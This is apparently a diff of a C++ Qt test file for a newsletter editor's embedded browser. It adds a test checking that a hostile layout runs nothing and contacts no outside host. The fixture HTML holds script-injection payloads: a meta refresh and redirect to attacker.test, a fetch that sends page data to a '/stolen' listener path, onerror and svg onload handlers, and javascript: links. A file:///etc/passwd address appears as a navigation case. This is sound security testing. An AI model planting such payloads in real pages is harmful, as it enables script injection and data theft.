@@ -1,7 +1,12 @@
 #include "ShellTestSupport.h"
 #include "editor/LayoutCommandIds.h"
 #include "editor/WndLayout.h"
+#include "ndb/NdbResource.h"
 #include "platform/core/Shell.h"
+#include "support/PageMouse.h"
+#include "support/PageScript.h"
+#include "support/RecordingListener.h"
+#include "support/ToolbarMouse.h"
 
 using namespace ShellTest;
 
@@ -46,8 +51,9 @@ protected:
 };
 } // namespace
 
-// The window answers the browser by the navigation filter and hands outside addresses to the
-// desktop; the filter's own cases are in NavigationFilterTest.
+// The window answers the browser by the navigation filter; an outside address goes to the desktop
+// only on a person's click, which a message alone is not (a click: AHostileLayoutRunsNothing...).
+// The filter's own cases are in NavigationFilterTest.
 TEST_F(LayoutEditor, NavigationRepliesAndOpensOutsideAddressesOnTheDesktop)
 {
     CWndLayout& layout = OpenFixture();
@@ -63,13 +69,12 @@ TEST_F(LayoutEditor, NavigationRepliesAndOpensOutsideAddressesOnTheDesktop)
     {
         QString address;
         LRESULT reply;
-        bool toDesktop;
     } cases[] = {
-        {QStringLiteral("http://127.0.0.1:%1/img/boat.png").arg(port), 0, false},
-        {QStringLiteral("https://example.com/a?b=about:blank"), 1, true},
-        {QStringLiteral("mailto:ann@example.org"), 1, true},
-        {QString::fromLatin1(CWndLayout::PlaceholderLinkAddress) + QStringLiteral("webview"), 1, false},
-        {QStringLiteral("file:///etc/passwd"), 1, false},
+        {QStringLiteral("http://127.0.0.1:%1/img/boat.png").arg(port), 0},
+        {QStringLiteral("https://example.com/a?b=about:blank"), 1},
+        {QStringLiteral("mailto:ann@example.org"), 1},
+        {QString::fromLatin1(CWndLayout::PlaceholderLinkAddress) + QStringLiteral("webview"), 1},
+        {QStringLiteral("file:///etc/passwd"), 1},
     };
     for (const auto& c : cases)
     {
@@ -77,7 +82,7 @@ TEST_F(LayoutEditor, NavigationRepliesAndOpensOutsideAddressesOnTheDesktop)
         const LRESULT reply =
             layout.SendMessage(UM_BROWSER_BEFORE_NAVIGATE, CWndLayout::BrowserId, LPARAM(&c.address));
         EXPECT_EQ(reply, c.reply) << c.address.toStdString();
-        EXPECT_EQ(opened, c.toDesktop ? QStringList{c.address} : QStringList()) << c.address.toStdString();
+        EXPECT_EQ(opened, QStringList()) << c.address.toStdString();
     }
     SetShellOpenHandler({});
 }
@@ -184,4 +189,120 @@ TEST_F(LayoutEditor, ClosingWhileEditingSavesTheEditsAndLeavesEditMode)
     EXPECT_EQ(reloaded.Layout().GetString(ndb::LayoutHtml).toStdString(),
               "<p>Harbour news <img src=\"img/boat.png\" alt=\"Boat\" /></p><p>Mirror:  and "
               "http://localhost:1/</p>");
+}
+
+namespace
+{
+// A layout with active content of many kinds, all aimed at the listener but for the picture of an
+// <img>, and a link to an embedded page with a script of its own. It goes into the document as
+// it stands, as if it had got past the clean-up.
+QString HostileLayout(const RecordingListener& listener)
+{
+    QString layout = QStringLiteral(
+        "<meta http-equiv='refresh' content='0;url=https://attacker.test/refresh'>"
+        "<script>fetch(location.origin).then(r => r.text()).then(t => fetch('@/stolen?' + t.length));"
+        " location = 'https://attacker.test/moved';</script>"
+        "<p id='news' onmouseover=\"fetch('@/over')\">Harbour news</p>"
+        "<img src='@/picture.png' alt='picture'>"
+        "<img src='missing.png' onerror=\"fetch('@/onerror'); window.open('https://attacker.test/popup')\">"
+        "<iframe src='@/frame'></iframe><object data='@/object'></object>"
+        "<svg onload=\"fetch('@/svg')\"></svg>"
+        "<p><a id='script' href=\"javascript:fetch('@/jslink')\">script link</a></p>"
+        "<p><a id='file' href='files/hostile.htm' style='font-size:30px'>the embedded page</a></p>"
+        "<p><a id='out' href='https://example.org/news' style='font-size:30px'>web link</a></p>");
+    return layout.replace(QLatin1Char('@'), listener.Url(QString()));
+}
+
+} // namespace
+
+// Opened in view mode, clicked through to its embedded page and edited through the toolbar's Edit
+// Layout: nothing of the layout runs, nothing but the picture reaches another host, the desktop is
+// handed nothing, and editing works in the same page.
+TEST_F(LayoutEditor, AHostileLayoutRunsNothingAndReachesNobody)
+{
+    RecordingListener listener;
+    ASSERT_GT(listener.Port(), 0);
+    QStringList opened;
+    SetShellOpenHandler(
+        [&](const QString& url)
+        {
+            opened << url;
+            return true;
+        });
+    ASSERT_TRUE(WriteNewsletter(Document("June.kvnl"), "June"));
+    CMainWnd& window = StartProgram();
+    window.MoveWindow(0, 0, 1000, 700);
+    ASSERT_TRUE(window.OpenNewsletter(Document("June.kvnl")));
+    CKVContext& context = *m_app->GetContext();
+    {
+        const auto lock = context.WriteDocument();
+        ndb::CNdbLayout& layout = context.GetCurrentNewsletter()->Layout();
+        layout.SetField(ndb::LayoutHtml, ndb::CNdbFieldValue(HostileLayout(listener)));
+        auto file = std::make_unique<ndb::CNdbResource>();
+        file->SetField(ndb::ResourcePath, ndb::CNdbFieldValue(QStringLiteral("files/hostile.htm")));
+        file->SetField(ndb::ResourceFileName, ndb::CNdbFieldValue(QStringLiteral("hostile.htm")));
+        file->SetField(ndb::ResourceMimeType, ndb::CNdbFieldValue(QStringLiteral("text/html")));
+        file->SetPayload(
+            listener.Url("/file").prepend("<html><body><p>Embedded</p><script>fetch('").toUtf8() +
+            "')</script><img src=x onerror=\"document.title='ran'\"></body></html>");
+        layout.AddResource(std::move(file));
+    }
+    CWndLayout& layout = window.GetNewsletterView().GetLayout();
+    CIEBrowser& browser = layout.GetBrowser();
+    layout.Refresh();
+    ASSERT_TRUE(QTest::qWaitFor([&] { return PageBody(browser).contains("Harbour news"); }, 30000));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !listener.Lines().isEmpty(); }, 20000)) << "the picture loads";
+    AwaitPageReports(browser);
+
+    // The embedded page's link, clicked: the file is handed out as a download that nobody takes,
+    // and the layout stays. The web link, clicked, goes to the desktop: a person's click.
+    auto* view = qobject_cast<QWebEngineView*>(browser.GetSafeHwnd());
+    ASSERT_TRUE(PageMouse::WaitUntilShown(view));
+    const auto click = [&](const QString& id)
+    {
+        const QVariantList box =
+            RunInPage(browser, QStringLiteral("(function () { const r = document.getElementById('%1')"
+                                              ".getBoundingClientRect(); return [r.left + r.width / 2, "
+                                              "r.top + r.height / 2]; })()")
+                                   .arg(id))
+                .toList();
+        EXPECT_EQ(box.size(), 2) << id.toStdString();
+        if (box.size() == 2)
+            QTest::mouseClick(PageMouse::InputWidget(view), Qt::LeftButton, {},
+                              QPoint(box[0].toInt(), box[1].toInt()));
+        AwaitPageReports(browser);
+    };
+    click(QStringLiteral("file"));
+    EXPECT_TRUE(QTest::qWaitFor([&] { return PageBody(browser).contains("Harbour news"); }, 10000));
+    EXPECT_FALSE(PageBody(browser).contains("Embedded"));
+    click(QStringLiteral("out"));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !opened.isEmpty(); }, 10000));
+    EXPECT_EQ(opened, QStringList{QStringLiteral("https://example.org/news")});
+    click(QStringLiteral("script"));
+
+    // Edit Layout by its toolbar button, then typing, bold, undo and a table in the same page.
+    ASSERT_TRUE(ToolbarMouse::ClickCommand(ID_LAYOUT_EDIT));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return layout.IsEditing(); }, 10000));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return PageBody(browser).contains("Harbour news"); }, 30000));
+    ChangeSelection(browser, QStringLiteral("getSelection().collapse(document.getElementById('news'), 1)"));
+    RunInPage(browser, QStringLiteral("document.body.focus()"));
+    QWidget* page = view->focusProxy() ? view->focusProxy() : view;
+    QTest::keyClicks(page, QStringLiteral(" today"));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return PageBody(browser).contains("Harbour news today"); }, 10000))
+        << PageBody(browser).toStdString();
+    ChangeSelection(browser,
+                    QStringLiteral("getSelection().selectAllChildren(document.getElementById('news'))"));
+    ASSERT_TRUE(ToolbarMouse::ClickCommand(ID_BOLD));
+    EXPECT_TRUE(
+        QTest::qWaitFor([&] { return PageBody(browser).contains("<b>Harbour news today</b>"); }, 10000));
+    EXPECT_EQ(browser.ExecCommand(IDM_UNDO, OLECMDEXECOPT_DODEFAULT), S_OK);
+    EXPECT_FALSE(PageBody(browser).contains("<b>Harbour"));
+    ChangeSelection(browser, QStringLiteral("getSelection().collapse(document.getElementById('news'), 1)"));
+    EXPECT_TRUE(CIEBrowser::InsertTable(browser, QStringLiteral("<table><tr><td>Quay</td></tr></table>")));
+    EXPECT_TRUE(PageBody(browser).contains(">Quay<"));
+    AwaitPageReports(browser);
+
+    EXPECT_TRUE(listener.OnlyGot("/picture")) << listener.Lines().join(" | ").toStdString();
+    EXPECT_EQ(opened, QStringList{QStringLiteral("https://example.org/news")}) << "only the click";
+    SetShellOpenHandler({});
 }
